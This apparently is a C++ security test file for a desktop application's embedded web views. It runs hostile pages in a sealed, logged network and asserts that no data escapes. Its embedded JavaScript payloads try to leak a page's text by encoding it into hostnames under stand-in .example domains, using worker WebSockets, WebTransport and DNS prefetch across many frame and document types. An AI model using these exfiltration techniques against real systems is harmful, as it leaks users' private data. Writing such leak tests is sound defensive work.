// The hostile content's ways out that only a network of the test's own shows.
// Each kind of page (a panel, the external page that is a local file, a web
// document), and each kind of frame it makes, tries to reach the network
// through a worker's WebSocket, through WebTransport over QUIC, and by having
// the engine look up names that carry the page's text. The external page and
// the web documents do the last in every type of document the engine
// renders, as the page itself and in frames.
//
// The attack runs in a child process of the same tests (TSealedNetworkAttack,
// which runs nowhere else), inside network and mount namespaces where every
// connection, datagram and name lookup, to whatever address, ends on the
// loopback device and is logged (tests/oracles/sealed_network.py). The test
// reads the log. Where the namespaces cannot be made (without root) it is
// skipped and says why.

#include "app/ui/uDocViewer.h"
#include "app/ui/uExternalWebView.h"
#include "app/uKVEng_App.h"
#include "tests/support/TempDir.h"
#include "tests/window/HostileContent.h"

#include <QCoreApplication>
#include <QFile>
#include <QHostInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QSet>
#include <QTcpSocket>
#include <QUdpSocket>
#include <algorithm>
#include <iterator>

namespace {

constexpr char cLogVariable[] = "SEALED_NETWORK_LOG";
constexpr int cCannotRunHere = 77;
constexpr int cChildTimeoutMs = 300000;
// A line the attack writes into the log for each page that has run it, and
// for each page the program would not show.
constexpr char cShownMark[] = "attack shown in ";
constexpr char cRefusedMark[] = "attack refused in ";

// What the test process itself sends once the attacks are over, a lookup, a
// datagram and a connection: the log must show each, or it shows nothing.
const QRegularExpression cCanary(QStringLiteral("^(dns canary\\.sealed\\.example|udp 10\\.99\\.0\\.1 9$|tcp 10\\.99\\.0\\.2 9$)"));

// A page that shows a text of the user's and runs an attack, function of that
// text (as hexadecimal digits) and of a tag naming the frame and page kind,
// in itself and in every kind of frame it can make: a srcdoc frame, a
// sandboxed one, a blob: one, one it sends to about:blank and fills once
// that document has come, a new frame whose first, empty document it fills
// at once, and the document of a javascript: address. It counts as done
// once its srcdoc and sandboxed frames have reported (or five seconds
// passed), and a second and a half later.
constexpr char cAttackPage[] = R"HTML(<!doctype html><html><body><p id="shown">My heating costs 1800 a year</p><script>
(function () {
  'use strict';
  var KIND = '%1', ATTACK = %2;
  var secret = Array.prototype.map.call(new TextEncoder().encode(document.getElementById('shown').textContent),
    function (b) { return ('0' + b.toString(16)).slice(-2); }).join('').slice(0, 48);
  window.framesRan = [];
  addEventListener('message', function (e) {
    if (typeof e.data === 'string' && e.data.indexOf('ran ') === 0)
      window.framesRan.push(e.data.slice(4));
  });
  function run(frame) { return '(' + ATTACK + ')(' + JSON.stringify(secret) + ', ' + JSON.stringify(frame + '.' + KIND) + ');'; }
  function frameDocument(frame) {
    return '<!doctype html><body><script>' + run(frame) + 'parent.postMessage(' + JSON.stringify('ran ' + frame) + ', "*");<\/script></body>';
  }
  function addFrame(set) {
    var frame = document.createElement('iframe');
    set(frame);
    document.body.appendChild(frame);
    return frame;
  }
  ATTACK(secret, 'page.' + KIND);
  addFrame(function (f) { f.srcdoc = frameDocument('srcdoc'); });
  addFrame(function (f) { f.sandbox = 'allow-scripts'; f.srcdoc = frameDocument('sandboxed'); });
  addFrame(function (f) { f.src = URL.createObjectURL(new Blob([frameDocument('blob')], {type: 'text/html'})); });
  var blank = addFrame(function () {});
  var first = blank.contentDocument;
  blank.contentWindow.location = 'about:blank';
  var navigated = setInterval(function () {
    if (blank.contentDocument === first || blank.contentDocument.readyState !== 'complete')
      return;
    clearInterval(navigated);
    blank.contentWindow.eval(run('blank'));
    window.framesRan.push('blank');
  }, 20);
  addFrame(function () {}).contentWindow.eval(run('empty'));
  window.framesRan.push('empty');
  addFrame(function (f) { f.src = 'javascript:' + encodeURIComponent(JSON.stringify(frameDocument('javascript'))); });
  var started = Date.now();
  var settle = setInterval(function () {
    var framesDone = ['srcdoc', 'sandboxed'].every(function (f) { return window.framesRan.indexOf(f) >= 0; });
    if (framesDone || Date.now() - started > 5000) {
      clearInterval(settle);
      setTimeout(function () { window.attackDone = true; }, 1500);
    }
  }, 20);
})();
</script></body></html>
)HTML";

// WebSockets to names that carry the text, from a shared worker (made from a
// blob: and from a data: address) and from a dedicated worker.
constexpr char cWorkersAttack[] = R"JS(function (secret, tag) {
  function socket(kind) { return "new WebSocket('ws://" + secret + '.' + kind + '.' + tag + ".example:8031/');"; }
  function script(code) { return URL.createObjectURL(new Blob([code], {type: 'text/javascript'})); }
  try { new SharedWorker(script(socket('shared-worker'))); } catch (e) {}
  try { new SharedWorker('data:text/javascript,' + encodeURIComponent(socket('data-shared-worker'))); } catch (e) {}
  try { new Worker(script(socket('worker'))); } catch (e) {}
})JS";

// WebTransport sessions to names that carry the text, from the document and
// from a dedicated worker: a name lookup, then QUIC datagrams.
constexpr char cWebTransportAttack[] = R"JS(function (secret, tag) {
  function transport(kind) {
    return "try { var t = new WebTransport('https://" + secret + '.' + kind + '.' + tag + ".example:4433/');" +
           " t.ready.catch(function () {}); t.closed.catch(function () {}); } catch (e) {}";
  }
  Function(transport('webtransport'))();
  try { new Worker(URL.createObjectURL(new Blob([transport('worker-webtransport')], {type: 'text/javascript'}))); } catch (e) {}
})JS";

// DNS prefetch switched on, then a link to a name that carries the text.
constexpr char cDnsPrefetchAttack[] = R"JS(function (secret, tag) {
  (document.head || document.documentElement).insertAdjacentHTML('beforeend',
    '<meta http-equiv="x-dns-prefetch-control" content="on">');
  var link = document.createElement('a');
  link.href = 'http://' + secret + '.prefetch.' + tag + '.example/';
  link.textContent = 'more';
  (document.body || document.documentElement).appendChild(link);
})JS";

// The lookups of the limit the README states: links written into a frame's
// document that the engine makes without loading anything (a new frame's
// first, empty one, one at about:blank, one of a javascript: address).
const QRegularExpression cStatedPrefetchLimit(
    QStringLiteral("^dns [0-9a-f]+\\.prefetch\\.(empty|blank|javascript)\\.(panel|external|document)\\.example (A|AAAA)$"));

// The document types the engine renders: HTML, XHTML, SVG, and the HTML page
// that an XSLT style sheet makes of an XML document.
struct TDocumentType {
    const char* name;
    const char* extension;
    const char* mimeType;
};
constexpr TDocumentType cDocumentTypes[] = {{"html", "html", "text/html"},
                                            {"xhtml", "xhtml", "application/xhtml+xml"},
                                            {"svg", "svg", "image/svg+xml"},
                                            {"xslt", "xml", "text/xml"}};

// What a document of each type shows; the names of its links carry it.
constexpr char cShownText[] = "My heating costs 1800 a year";

// Ends every typed document: it tells the frame that made it that it ran,
// and counts as done a second and a half later.
constexpr char cTypedDocumentEnd[] = "if (window !== parent) parent.postMessage('ran %1', '*');"
                                     " setTimeout(function () { window.attackDone = true; }, 1500);";

// A document that switches the prefetch on in its own markup, shows the text
// and links to a name that carries it, tagged with where it is shown. An XSLT
// document is the XML document that names its style sheet; the page the
// style sheet makes holds the rest.
QString TypedDocument(const TDocumentType& aType, const QString& aTag, const QString& aStyleSheet)
{
    const QString link = QStringLiteral("http://%1.prefetch.%2.example/")
                             .arg(QString::fromLatin1(QByteArray(cShownText).toHex().left(48)), aTag);
    const QString end = QString::fromLatin1(cTypedDocumentEnd).arg(aTag);
    const QString type = QLatin1String(aType.name);
    if (type == u"html")
        return QStringLiteral("<!doctype html><html><head><meta http-equiv=\"x-dns-prefetch-control\" content=\"on\"></head>"
                              "<body><p>%1</p><a href=\"%2\">more</a><script>%3</script></body></html>")
            .arg(QLatin1String(cShownText), link, end);
    if (type == u"xhtml")
        return QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?><html xmlns=\"http://www.w3.org/1999/xhtml\"><head>"
                              "<meta http-equiv=\"x-dns-prefetch-control\" content=\"on\"/><title>more</title></head>"
                              "<body><p>%1</p><a href=\"%2\">more</a><script>%3</script></body></html>")
            .arg(QLatin1String(cShownText), link, end);
    if (type == u"svg")
        return QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?><svg xmlns=\"http://www.w3.org/2000/svg\""
                              " xmlns:h=\"http://www.w3.org/1999/xhtml\" width=\"300\" height=\"40\">"
                              "<h:meta http-equiv=\"x-dns-prefetch-control\" content=\"on\"/><text x=\"4\" y=\"20\">%1</text>"
                              "<h:a href=\"%2\">more</h:a><script>%3</script></svg>")
            .arg(QLatin1String(cShownText), link, end);
    if (aStyleSheet.isEmpty())
        return QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?><xsl:stylesheet version=\"1.0\""
                              " xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:output method=\"html\"/>"
                              "<xsl:template match=\"/\"><html><head><meta http-equiv=\"x-dns-prefetch-control\" content=\"on\"/></head>"
                              "<body><p><xsl:value-of select=\"shown\"/></p><a href=\"%1\">more</a><script>%2</script></body></html>"
                              "</xsl:template></xsl:stylesheet>")
            .arg(link, end);
    return QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?><?xml-stylesheet type=\"text/xsl\" href=\"%1\"?>"
                          "<shown>%2</shown>")
        .arg(aStyleSheet, QLatin1String(cShownText));
}

// The pages that show the typed documents: one of each type, and an HTML
// page that frames one of each type from a file, from a blob: address and
// from a data: address (but the XSLT one, whose style sheet a data: document
// cannot load). It counts as done once every frame has said that it ran (or
// five seconds passed), and a second and a half later.
constexpr char cFramesPage[] = "frames.html";
constexpr char cFramesPageText[] = R"HTML(<!doctype html><html><body><script>
(function () {
  'use strict';
  var FILES = %1, MADE = %2;
  window.framesRan = [];
  addEventListener('message', function (e) {
    if (typeof e.data === 'string' && e.data.indexOf('ran ') === 0)
      window.framesRan.push(e.data.slice(4));
  });
  function addFrame(address) {
    var frame = document.createElement('iframe');
    frame.src = address;
    document.body.appendChild(frame);
  }
  FILES.forEach(addFrame);
  MADE.forEach(function (d) {
    var text = d.styleSheet ? d.text.replace('STYLE', URL.createObjectURL(new Blob([d.styleSheet], {type: 'text/xsl'}))) : d.text;
    addFrame(d.scheme === 'data' ? 'data:' + d.mimeType + ',' + encodeURIComponent(text)
                                 : URL.createObjectURL(new Blob([text], {type: d.mimeType})));
  });
  var started = Date.now();
  var settle = setInterval(function () {
    if (window.framesRan.length === FILES.length + MADE.length || Date.now() - started > 5000) {
      clearInterval(settle);
      setTimeout(function () { window.attackDone = true; }, 1500);
    }
  }, 20);
})();
</script></body></html>
)HTML";

QStringList TypedPages()
{
    QStringList pages;
    for (const TDocumentType& type : cDocumentTypes)
        pages << QStringLiteral("top.") + QLatin1String(type.extension);
    return pages << QLatin1String(cFramesPage);
}

// JSON for a script inside an HTML page: "</" would end the script.
QString ScriptJson(const QJsonArray& anArray)
{
    return QString::fromUtf8(QJsonDocument(anArray).toJson(QJsonDocument::Compact)).replace(QLatin1String("</"), QLatin1String("<\\/"));
}

// SQL that puts the typed documents of a kind of page (the external page, a
// web document) into the web folder, under types/<kind>/.
QString TypedDocumentsSql(const QString& aKind)
{
    const QString folder = QStringLiteral("types/") + aKind + u'/';
    QString sql;
    QJsonArray files;
    QJsonArray made;
    for (const TDocumentType& type : cDocumentTypes) {
        const QString name = QLatin1String(type.name);
        const bool xslt = name == u"xslt";
        const struct {
            const char* file;
            const char* tag;
        } places[] = {{"top", "top-"}, {"frame", "frame-file-"}};
        for (const auto& place : places) {
            const QString tag = QLatin1String(place.tag) + name + u'.' + aKind;
            const QString styleSheet = QLatin1String(place.file) + QStringLiteral(".xsl");
            sql += WebFileSql(folder + QLatin1String(place.file) + u'.' + QLatin1String(type.extension), TypedDocument(type, tag, styleSheet));
            if (xslt)
                sql += WebFileSql(folder + styleSheet, TypedDocument(type, tag, QString()));
        }
        files.append(QStringLiteral("frame.") + QLatin1String(type.extension));
        for (const char* scheme : {"blob", "data"}) {
            if (xslt && *scheme == 'd')
                continue;
            const QString tag = QStringLiteral("frame-") + QLatin1String(scheme) + u'-' + name + u'.' + aKind;
            QJsonObject document{{QStringLiteral("scheme"), QLatin1String(scheme)},
                                 {QStringLiteral("mimeType"), QLatin1String(type.mimeType)},
                                 {QStringLiteral("text"), TypedDocument(type, tag, QStringLiteral("STYLE"))}};
            if (xslt)
                document.insert(QStringLiteral("styleSheet"), TypedDocument(type, tag, QString()));
            made.append(document);
        }
    }
    return sql + WebFileSql(folder + QLatin1String(cFramesPage), QString::fromLatin1(cFramesPageText).arg(ScriptJson(files), ScriptJson(made)));
}

// Shows an attack in every kind of page, inside the sealed network.
class TSealedNetworkAttack : public THostileWindowTest {
protected:
    void SetUp() override
    {
        THostileWindowTest::SetUp();
        if (!qEnvironmentVariableIsSet(cLogVariable))
            GTEST_SKIP() << "runs only inside the network of THostileNetworkTest";
    }

    // The attack in the home page (begun with a no-break space, which would
    // shed a policy put after a trimmed start), in the external tab's local
    // page and in a web document; then the canary.
    void ShowEverywhere(const char* anAttack)
    {
        const QUrl external = QUrl::fromLocalFile(DKalvorinApp::WebFolderChoices().first() + QStringLiteral("/attack/external.html"));
        Start(ChangedContent(AppSettingSql(QStringLiteral("page.home"), u'\u00A0' + AttackPage("panel", anAttack)) +
                             WebFileSql(QStringLiteral("attack/external.html"), AttackPage("external", anAttack)) +
                             AppSettingSql(QStringLiteral("app.external.url"), external.toString()) +
                             WebFileSql(QStringLiteral("attack/document.html"), AttackPage("document", anAttack)) +
                             WebDocumentSql(QStringLiteral("{97}attack.html"), QStringLiteral("attack/document.html"))));
        const QStringList framesThatRun{QStringLiteral("srcdoc"), QStringLiteral("sandboxed")};
        AwaitAttack(Panel("htmlHome")->View()->page(), QStringLiteral("panel"), framesThatRun);
        auto* view = Find<TExternalWebView>("browserTabMainExternal");
        ASSERT_TRUE(WaitUntil([&] { return view->url() == external; }));
        AwaitAttack(view->page(), QStringLiteral("external"), framesThatRun);
        ASSERT_TRUE(OpenWebDocument(QStringLiteral("{97}attack.html"), QStringLiteral("document"), framesThatRun));
        SendCanary();
    }

    // Each typed page in turn as the external page and as a web document,
    // with the program started anew for each; then the canary. A page the
    // program does not show runs nothing.
    void ShowTypedDocuments()
    {
        for (const QString& page : TypedPages()) {
            SCOPED_TRACE(page.toStdString());
            const QUrl external = QUrl::fromLocalFile(DKalvorinApp::WebFolderChoices().first() + QStringLiteral("/types/external/") + page);
            Start(ChangedContent(TypedDocumentsSql(QStringLiteral("external")) + TypedDocumentsSql(QStringLiteral("document")) +
                                 AppSettingSql(QStringLiteral("app.external.url"), external.toString()) +
                                 WebDocumentSql(QStringLiteral("{97}types.html"), QStringLiteral("types/document/") + page)));
            // The held HTML frame shows that the frames page ran.
            const auto framesThatRun = [&](const char* aKind) {
                return page == QLatin1String(cFramesPage) ? QStringList{QStringLiteral("frame-file-html.") + QLatin1String(aKind)}
                                                          : QStringList();
            };
            // The external page is given its address at the start, or refused at once.
            auto* view = Find<TExternalWebView>("browserTabMainExternal");
            if (view->url().isEmpty())
                Log(QLatin1String(cRefusedMark) + QStringLiteral("external ") + page);
            else
                AwaitAttack(view->page(), QStringLiteral("external ") + page, framesThatRun("external"));
            ASSERT_TRUE(OpenWebDocument(QStringLiteral("{97}types.html"), QStringLiteral("document ") + page, framesThatRun("document")));
            Quit();
        }
        SendCanary();
    }

private:
    // Opens a web document from the library: it shows in the viewer, where
    // the attack runs, or the program says that it cannot be shown. A
    // viewer's answer stays queued for the next document when none opened.
    bool OpenWebDocument(const QString& aDocumentId, const QString& aKind, const QStringList& aFramesThatRun)
    {
        fViewerKind = aKind;
        fViewerFramesThatRun = aFramesThatRun;
        fViewerClosed = false;
        if (fBoxes.DialogsPending() == 0) {
            fBoxes.AnswerDialog([this](QWidget& aDialog) {
                auto* viewer = qobject_cast<TformDocViewer*>(&aDialog);
                ASSERT_NE(viewer, nullptr);
                AwaitAttack(viewer->WebView()->page(), fViewerKind, fViewerFramesThatRun);
                viewer->accept();
                fViewerClosed = true;
            });
        }
        fBoxes.TakeTexts();
        ClickLibraryItem(LibraryItem(aDocumentId));
        if (!WaitUntil([&] { return fViewerClosed || fBoxes.TextsShown() > 0; }))
            return false;
        if (!fViewerClosed)
            Log(QLatin1String(cRefusedMark) + aKind);
        return true;
    }

    static QString AttackPage(const char* aKind, const char* anAttack)
    {
        return QString::fromUtf8(cAttackPage).arg(QLatin1String(aKind), QLatin1String(anAttack));
    }

    static void AwaitAttack(QWebEnginePage* aPage, const QString& aKind, const QStringList& aFramesThatRun)
    {
        ASSERT_TRUE(WaitUntil([&] { return RunPageScript(aPage, QStringLiteral("window.attackDone === true")).toBool(); }))
            << aKind.toStdString();
        const QString ran = RunPageScript(aPage, QStringLiteral("(window.framesRan || []).join(' ')")).toString();
        for (const QString& frame : aFramesThatRun)
            EXPECT_TRUE(ran.split(u' ').contains(frame)) << aKind.toStdString() << " frames that ran: " << ran.toStdString();
        Log(QLatin1String(cShownMark) + aKind + QStringLiteral(", frames that ran: ") + ran);
    }

    static void SendCanary()
    {
        QHostInfo::fromName(QStringLiteral("canary.sealed.example"));
        QUdpSocket().writeDatagram("canary", QHostAddress(QStringLiteral("10.99.0.1")), 9);
        QTcpSocket tcp;
        tcp.connectToHost(QHostAddress(QStringLiteral("10.99.0.2")), 9);
        tcp.waitForConnected(2000);
    }

    static void Log(const QString& aLine)
    {
        QFile log(qEnvironmentVariable(cLogVariable));
        ASSERT_TRUE(log.open(QIODevice::Append));
        log.write((aLine + u'\n').toUtf8());
    }

    QString fViewerKind;
    QStringList fViewerFramesThatRun;
    bool fViewerClosed = false;
};

TEST_F(TSealedNetworkAttack, Workers)
{
    ShowEverywhere(cWorkersAttack);
}

TEST_F(TSealedNetworkAttack, WebTransport)
{
    ShowEverywhere(cWebTransportAttack);
}

TEST_F(TSealedNetworkAttack, DnsPrefetch)
{
    ShowEverywhere(cDnsPrefetchAttack);
}

TEST_F(TSealedNetworkAttack, DocumentsOfEveryType)
{
    ShowTypedDocuments();
}

// Runs an attack of TSealedNetworkAttack in the sealed network.
class THostileNetworkTest : public ::testing::Test {
protected:
    // Runs the attack, which shows or refuses aPages in this order; false
    // when the network cannot be made here (the reason is then in fOutput).
    bool RunSealed(const char* anAttack, const QStringList& aPages = cEveryKindOfPage)
    {
        const QString log = fFolder.File(QStringLiteral("network.log"));
        QProcess child;
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QStringLiteral(QUENLAR_PYTHON),
                    {QStringLiteral(QUENLAR_ORACLES_DIR "/sealed_network.py"), log, QStringLiteral("--"),
                     QCoreApplication::applicationFilePath(), QStringLiteral("--gtest_filter=TSealedNetworkAttack.") + QLatin1String(anAttack)});
        const bool finished = child.waitForFinished(cChildTimeoutMs);
        fOutput = QString::fromUtf8(child.readAll());
        EXPECT_TRUE(finished) << "the attack did not end";
        if (child.exitStatus() == QProcess::NormalExit && child.exitCode() == cCannotRunHere)
            return false;
        EXPECT_EQ(child.exitCode(), 0) << fOutput.toStdString();
        ReadLog(log, aPages);
        return true;
    }

    // What went out besides the canary; every page must have run the attack
    // or been refused.
    void ReadLog(const QString& aLog, const QStringList& aPages)
    {
        QFile file(aLog);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << aLog.toStdString();
        QStringList pages;
        QSet<QString> canary;
        for (const QString& line : QString::fromUtf8(file.readAll()).split(u'\n', Qt::SkipEmptyParts)) {
            const QRegularExpressionMatch canaryLine = cCanary.match(line);
            if (line.startsWith(QLatin1String(cShownMark))) {
                pages << line.mid(qstrlen(cShownMark)).section(u',', 0, 0);
            } else if (line.startsWith(QLatin1String(cRefusedMark))) {
                pages << line.mid(qstrlen(cRefusedMark));
                fRefused << pages.last();
            } else if (canaryLine.hasMatch()) {
                canary << canaryLine.captured(1).section(u' ', 0, 0);
            } else {
                fNetwork << line;
            }
        }
        EXPECT_EQ(pages, aPages) << fOutput.toStdString();
        EXPECT_EQ(canary, QSet<QString>({QStringLiteral("dns"), QStringLiteral("udp"), QStringLiteral("tcp")}))
            << "the sealed network did not see all of the test's own canary";
    }

    static inline const QStringList cEveryKindOfPage{QStringLiteral("panel"), QStringLiteral("external"), QStringLiteral("document")};

    TTempDir fFolder;
    QString fOutput;
    // Every line of the log that is neither a mark nor the canary.
    QStringList fNetwork;
    // The pages the program did not show.
    QStringList fRefused;
};

TEST_F(THostileNetworkTest, NoWorkerOfAnyKindReachesTheNetwork)
{
    if (!RunSealed("Workers"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    EXPECT_EQ(fNetwork, QStringList());
}

TEST_F(THostileNetworkTest, WebTransportSendsNothing)
{
    if (!RunSealed("WebTransport"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    EXPECT_EQ(fNetwork, QStringList());
}

// But for the limit the README states, no page and no frame has a name
// looked up.
TEST_F(THostileNetworkTest, NoNameOfALinkIsLookedUp)
{
    if (!RunSealed("DnsPrefetch"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    QStringList beyondTheLimit;
    std::copy_if(fNetwork.begin(), fNetwork.end(), std::back_inserter(beyondTheLimit),
                 [](const QString& aLine) { return !cStatedPrefetchLimit.match(aLine).hasMatch(); });
    EXPECT_EQ(beyondTheLimit, QStringList());
}

// No document of any type that the engine renders, shown as the external
// page or as a web document, in the view itself or in a frame from a file, a
// blob: or a data: address, has a name looked up. HTML documents are shown;
// the program may refuse the others.
TEST_F(THostileNetworkTest, NoDocumentOfAnyTypeHasANameLookedUp)
{
    QStringList pages;
    for (const QString& page : TypedPages())
        pages << QStringLiteral("external ") + page << QStringLiteral("document ") + page;
    if (!RunSealed("DocumentsOfEveryType", pages))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    EXPECT_EQ(fNetwork, QStringList());
    for (const QString& refused : fRefused)
        EXPECT_FALSE(refused.endsWith(QLatin1String(".html"))) << refused.toStdString();
}

}  // namespace
